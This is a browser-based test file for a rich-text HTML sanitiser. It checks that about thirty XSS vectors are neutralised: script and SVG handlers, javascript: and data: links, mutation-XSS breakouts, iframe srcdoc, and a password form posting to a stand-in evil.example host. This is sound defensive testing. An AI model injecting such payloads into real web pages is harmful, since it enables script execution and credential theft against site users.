// @vitest-environment node
import { fileURLToPath } from 'node:url';
import { chromium, type Browser, type Page } from '@playwright/test';
import { build, type Rollup } from 'vite';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { chromiumPath } from '../../scripts/machine';
import { isWebLink } from './richText';

// The sanitiser runs in a real browser here: the test DOM parses and walks markup differently
// from a browser (it even lets the library pass a script through), so only a browser shows what
// would run. Each vector is sanitised, put into the live page as a layout's v-html would, and
// the page is watched for anything that runs.

interface Rendered {
  /**
   * The string put into the page: the sanitiser's output, or the raw input when sanitising is
   * turned off.
   */
  html: string;
  /**
   * The value of window.__xss after the wait. It is a flag, not a count, because the vectors
   * assign 1 to it.
   */
  ran: number;
  /**
   * What the walk over the live DOM objected to, such as "element svg" or "img[onerror]"; empty
   * when every element and attribute passed.
   */
  found: string[];
  text: string;
}

/**
 * Types for code evaluated inside the page. The vectors write __xss and the injected bundle
 * defines RichText; neither is set in the Node process that runs the tests.
 */
declare global {
  interface Window {
    __xss: number;
    RichText: typeof import('./richText');
  }
}

/**
 * Builds richText.ts and its dompurify import into one script held in memory. The iife format puts
 * the exports on a global named RichText, so the page can call them without loading modules. The
 * project's own Vite config is kept out by configFile: false.
 */
async function bundle(): Promise<string> {
  const entry = fileURLToPath(new URL('./richText.ts', import.meta.url));
  const result = await build({
    configFile: false,
    logLevel: 'silent',
    build: { write: false, minify: false, lib: { entry, formats: ['iife'], name: 'RichText', fileName: 'richText' } },
  });
  // Vite answers with an array or a single output depending on the config, so both shapes are
  // accepted; with one entry and one format the first chunk holds the code.
  const output = (Array.isArray(result) ? result[0] : result) as Rollup.RollupOutput;
  return output.output[0].code;
}

let browser: Browser;
let page: Page;
/**
 * Messages of the dialogs the page opened. A vector that calls alert(1) does not touch __xss, so
 * this list is what would show that it ran.
 */
const dialogs: string[] = [];

beforeAll(async () => {
  const code = await bundle();
  browser = await chromium.launch({ executablePath: chromiumPath() ?? 'chromium' });
  page = await browser.newPage();
  // Nothing leaves the machine: every fetch a vector might start is refused.
  await page.route('**/*', (route) => route.abort());
  page.on('dialog', (dialog) => {
    dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  await page.setContent('<!doctype html><html><body><div id="host"></div></body></html>');
  await page.addScriptTag({ content: code });
}, 60000);

afterAll(async () => {
  // browser is still undefined when bundling or launching failed, and this teardown runs even
  // then.
  await browser?.close();
});

/** Puts HTML into the live page (sanitised unless told otherwise) and reports what it did. */
function render(input: string, sanitise = true): Promise<Rendered> {
  // The callback is serialised and runs in the page, so it sees none of this module's variables:
  // both arguments are passed in and the result comes back as a copy.
  return page.evaluate(
    async ({ input, sanitise }) => {
      const allowed: readonly string[] = window.RichText.RICH_TEXT_TAGS;
      // Reset before sanitising and not just before insertion, so code that starts while the
      // sanitiser parses the input counts too.
      window.__xss = 0;
      const host = document.getElementById('host') as HTMLElement;
      host.innerHTML = '';
      const html = sanitise ? window.RichText.sanitizeRichText(input) : input;
      host.innerHTML = html;
      // Error and load handlers, toggles and refreshes fire after a task or two.
      await new Promise((resolve) => setTimeout(resolve, 60));
      const found: string[] = [];
      for (const el of Array.from(host.querySelectorAll('*'))) {
        const tag = el.tagName.toLowerCase();
        if (!allowed.includes(tag)) found.push(`element ${tag}`);
        for (const attr of Array.from(el.attributes)) {
          const name = attr.name.toLowerCase();
          // Besides handlers and styles this reports id, name and class, which run nothing but
          // could clash with the app's own elements and rules.
          if (name.startsWith('on') || ['style', 'srcdoc', 'action', 'formaction', 'id', 'name', 'class'].includes(name)) {
            found.push(`${tag}[${name}]`);
          }
          // Relative addresses are reported as well: a src of "x" gives "img[src=x]".
          if ((name === 'href' || name === 'src') && !/^https?:\/\//i.test(attr.value)) found.push(`${tag}[${name}=${attr.value}]`);
        }
      }
      // textContent includes the source inside script and style elements, so one that got through
      // would also break the text comparison.
      const text = (host.textContent ?? '').replace(/\s+/g, ' ').trim();
      return { html, ran: window.__xss, found, text };
    },
    { input, sanitise },
  );
}

describe('sanitizeRichText in a browser', () => {
  // The address "nowhere" cannot load, so onerror sets __xss to 1. The walk reports the relative
  // src too, hence toContain and not an exact list.
  it('the watch sees unsanitised active content run (so a silent vector means it did not)', async () => {
    const raw = await render('<p>x<img src="nowhere" onerror="window.__xss = 1"></p>', false);
    expect(raw.ran).toBe(1);
    expect(raw.found).toContain('img[onerror]');
  });

  // [name, vector, text that must stay visible]
  const vectors: [string, string, string][] = [
    ['script element', '<p>Terms<script>window.__xss = 1</script> apply</p>', 'Terms apply'],
    ['script with src', '<p>Read <script src="https://evil.example/x.js"></script>this</p>', 'Read this'],
    ['img onerror', '<p>Photo <img src=x onerror="window.__xss=1"> here</p>', 'Photo here'],
    ['svg onload', '<div>Logo<svg onload="window.__xss=1"><circle r="4"/></svg> end</div>', 'Logo end'],
    ['script inside svg', '<svg><script>window.__xss=1</script></svg><p>after</p>', 'after'],
    ['javascript: link', '<a href="javascript:window.__xss=1">Click me</a>', 'Click me'],
    ['entity-encoded javascript: link', '<a href="&#106;avascript:window.__xss=1">Encoded</a>', 'Encoded'],
    ['javascript: link with a tab', '<a href="java\tscript:window.__xss=1">Tabbed</a>', 'Tabbed'],
    ['mixed-case javascript: link', '<a href="JaVaScRiPt:window.__xss=1">Mixed case</a>', 'Mixed case'],
    ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Data link</a>', 'Data link'],
    ['data: picture', '<p>Pic<img src="data:image/svg+xml,<svg onload=alert(1)>"></p>', 'Pic'],
    ['vbscript: link', '<a href="vbscript:msgbox(1)">VB</a>', 'VB'],
    ['iframe', '<p>Frame<iframe src="https://evil.example"></iframe> gone</p>', 'Frame gone'],
    ['iframe srcdoc', '<iframe srcdoc="<script>parent.__xss=1</script>"></iframe><p>text</p>', 'text'],
    ['object', '<object data="https://evil.example/x.swf">Fallback</object>', 'Fallback'],
    ['embed', '<p>Embed<embed src="https://evil.example/x.swf"> done</p>', 'Embed done'],
    ['style expression', '<p style="width: expression(alert(1))">Styled</p>', 'Styled'],
    ['style url', '<p style="background:url(javascript:alert(1))">Background</p>', 'Background'],
    ['style element', '<style>#host{background:url(https://evil.example/t)}</style><p>Body</p>', 'Body'],
    ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css"><p>Linked</p>', 'Linked'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__xss=1"><p>Stay</p>', 'Stay'],
    ['base element', '<base href="https://evil.example/"><p>Base</p>', 'Base'],
    ['form action', '<form action="https://evil.example/steal"><input name="password"><button>Send</button></form>', 'Send'],
    ['button formaction', '<p>Go <button formaction="javascript:alert(1)">now</button></p>', 'Go now'],
    ['handlers on plain text', '<b onclick="window.__xss=1" onmouseover="window.__xss=1">Bold</b>', 'Bold'],
    ['details ontoggle', '<details open ontoggle="window.__xss=1"><summary>Sum</summary> More</details>', 'Sum More'],
    ['math with a link', '<math><mtext><a href="javascript:alert(1)">m</a></mtext></math><p>ok</p>', 'ok'],
    ['template element', '<template><img src=x onerror=alert(1)></template><p>kept</p>', 'kept'],
    ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=window.__xss=1>"></noscript><p>safe</p>', 'safe'],
    ['comment breakout', '<p>a<!--</p><img src=x onerror=window.__xss=1>-->b</p>', 'ab'],
    ['clobbering ids', '<p id="app" name="host" class="ion-page">Clobber</p>', 'Clobber'],
  ];

  it.each(vectors)('%s: nothing runs, the text stays', async (_name, vector, text) => {
    // The listener in beforeAll keeps pushing to this one array, so it is emptied in place before
    // each vector.
    dialogs.length = 0;
    const rendered = await render(vector);
    expect(rendered.ran).toBe(0);
    expect(dialogs).toEqual([]);
    expect(rendered.found).toEqual([]);
    // onclick handlers and javascript: links wait for a user action and would leave ran at 0, so
    // the output string is searched as well.
    expect(rendered.html).not.toMatch(/__xss|alert\(|javascript:|expression\(/i);
    // In the comment breakout row the comment swallows everything up to its end mark, the picture
    // included, so "a" and "b" meet as "ab".
    expect(rendered.text).toBe(text);
    expect(page.url()).toBe('about:blank');
  });

  it('keeps plain formatting, lists, tables and web links', async () => {
    const rendered = await render(
      '<h3>Terms</h3><p><b>Bold</b>, <i>italic</i>, <u>under</u><br>next</p>' +
        '<ol start="2"><li>one</li><li>two</li></ol>' +
        '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table>' +
        '<p><a href="https://moxel.example/terms" title="Full terms">full terms</a></p>',
    );
    // The one difference from the input is rel, which the sanitiser's hook adds to a link that
    // keeps its href.
    expect(rendered.html).toBe(
      '<h3>Terms</h3><p><b>Bold</b>, <i>italic</i>, <u>under</u><br>next</p>' +
        '<ol start="2"><li>one</li><li>two</li></ol>' +
        '<table><tbody><tr><td colspan="2">cell</td></tr></tbody></table>' +
        '<p><a href="https://moxel.example/terms" title="Full terms" rel="noopener noreferrer">full terms</a></p>',
    );
  });

  it('keeps a picture from the web and drops one with nothing it may load', async () => {
    const rendered = await render('<p>a<img src="x" alt="gone">b<img src="https://moxel.example/logo.png" alt="Logo" width="40"></p>');
    // "x" is not an absolute address, so the hook removes the src and then the whole picture,
    // which joins "a" and "b".
    expect(rendered.html).toBe('<p>ab<img src="https://moxel.example/logo.png" alt="Logo" width="40"></p>');
  });

  it.each([
    ['a relative link', '<a href="/dev/reset">here</a>'],
    ['a mail link', '<a href="mailto:x@example.com">here</a>'],
    ['a phone link', '<a href="tel:1569">here</a>'],
    ['a protocol-relative link', '<a href="//evil.example/">here</a>'],
  ])('takes the address off %s and keeps its text', async (_name, vector) => {
    const rendered = await render(vector);
    // No rel appears because the hook sets it only while an href remains. The mail and phone links
    // parse but have another protocol; the other two have no base to resolve against and fail to
    // parse.
    expect(rendered.html).toBe('<a>here</a>');
  });

  it('answers empty text for empty input', async () => {
    expect((await render('')).html).toBe('');
  });
});

describe('isWebLink', () => {
  // These cases run in Node, which works because richText.ts needs window only at the first
  // sanitising. The upper-case address passes since URL lower-cases the scheme.
  it.each([
    ['https://example.com/a?b=1', true],
    ['http://example.com', true],
    ['HTTPS://EXAMPLE.COM', true],
    ['javascript:alert(1)', false],
    ['data:text/html,x', false],
    ['/relative/path', false],
    ['//example.com', false],
    ['ftp://example.com', false],
    ['', false],
    [null, false],
  ])('%s → %s', (url, expected) => {
    expect(isWebLink(url)).toBe(expected);
  });
});
